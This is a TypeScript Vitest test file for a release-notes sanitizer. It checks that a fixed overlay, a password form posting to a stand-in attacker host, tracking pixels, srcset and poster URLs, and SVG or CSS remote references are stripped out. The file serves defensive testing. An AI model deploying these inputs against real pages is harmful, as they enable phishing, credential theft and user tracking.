import { describe, expect, it } from 'vitest';
import { releaseNotesHtml } from './releaseNotes';

const render = (markdown: string) => {
  const box = document.createElement('div');
  box.innerHTML = releaseNotesHtml(markdown);
  return box;
};
const pixel =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==';

describe('release notes', () => {
  it.each([
    ['a style attribute', '<p style="position:fixed;inset:0;z-index:99">Pay here</p>', '[style]'],
    ['a style element', 'Text\n\n<div><style>body{display:none}</style></div>', 'style'],
    [
      'a form with its fields',
      '<form action="https://evil.example/"><input name="p" type="password"><button>Go</button></form>',
      'form, input, button'
    ],
    [
      'a lone input and a text area',
      'Password: <input type="password"> <textarea></textarea> <select><option>a</option></select>',
      'input, textarea, select, option'
    ],
    ['a remote image in Markdown', '![tracker](https://evil.example/pixel.png)', 'img'],
    ['a remote image in HTML', '<img src="http://192.0.2.7/t.gif">', 'img'],
    ['a protocol-relative image', '<img src="//evil.example/t.gif">', 'img'],
    ['a source set', `<img src="${pixel}" srcset="https://evil.example/2x.png 2x">`, '[srcset]'],
    ['a picture source', '<picture><source srcset="https://evil.example/a.png"></picture>', 'picture, source'],
    ['a video poster', '<video poster="https://evil.example/p.png"></video>', 'video, [poster]'],
    [
      'a table background',
      '<table background="https://evil.example/bg.png"><tr><td>x</td></tr></table>',
      '[background]'
    ],
    ['an SVG image', '<svg><image href="https://evil.example/s.png"></image></svg>', '[href]']
  ])('drops %s', (_, markdown, selector) => {
    const box = render(markdown);
    expect(box.querySelectorAll(selector)).toHaveLength(0);
    expect(box.innerHTML).not.toMatch(/evil\.example|192\.0\.2\.7/);
  });

  // References the web view would follow while drawing: SVG paint servers, masks, filters, markers,
  // uses and images, and style sheets that import others.
  const far = 'http://192.0.2.9/r';
  it.each([
    ['a mask', `<svg><rect width="9" height="9" mask="url(${far}#m)"/></svg>`],
    ['a mask with quotes and blanks', `<svg><rect mask=" URL( '${far}#m' ) "/></svg>`],
    ['a filter', `<svg><rect filter="url(${far}#f)"/></svg>`],
    ['a clip path', `<svg><rect clip-path="url(${far}#c)"/></svg>`],
    [
      'markers',
      `<svg><path d="M0 0L9 9" marker-start="url(${far}#a)" marker-mid="url(${far}#b)" marker-end="url(${far}#c)"/></svg>`
    ],
    ['a fill and a stroke', `<svg><rect fill="url(${far}#g)" stroke="url(${far}#g)"/></svg>`],
    ['a use', `<svg><use href="${far}#u"/><use xlink:href="${far}#v"/></svg>`],
    ['an image', `<svg><image href="${far}"/></svg>`],
    ['a filter image', `<svg><filter id="x"><feImage href="${far}"/></filter><rect filter="url(#x)"/></svg>`],
    ['an import in a style sheet', `<svg><style>@import url(${far});</style></svg>`],
    ['an import in an HTML style sheet', `<style>@import "${far}";</style>`],
    ['a MathML element with a link', `<math><mi href="${far}">x</mi></math>`],
    ['a cursor', `<p><span style="cursor:url(${far}),auto">x</span></p>`]
  ])('fetches nothing for %s', (_, markdown) => {
    const html = releaseNotesHtml(markdown);
    expect(html).not.toContain('192.0.2.9');
    expect(html).not.toMatch(/url\s*\(/i);
  });

  it('keeps text, links and images that carry their own data', () => {
    const box = render(`## Changes\n\n- Faster [start](https://example.com/notes)\n\n![chart](${pixel})`);
    expect(box.querySelector('h2')?.textContent).toBe('Changes');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://example.com/notes');
    expect(box.querySelector('img')?.getAttribute('src')).toBe(pixel);
  });
});
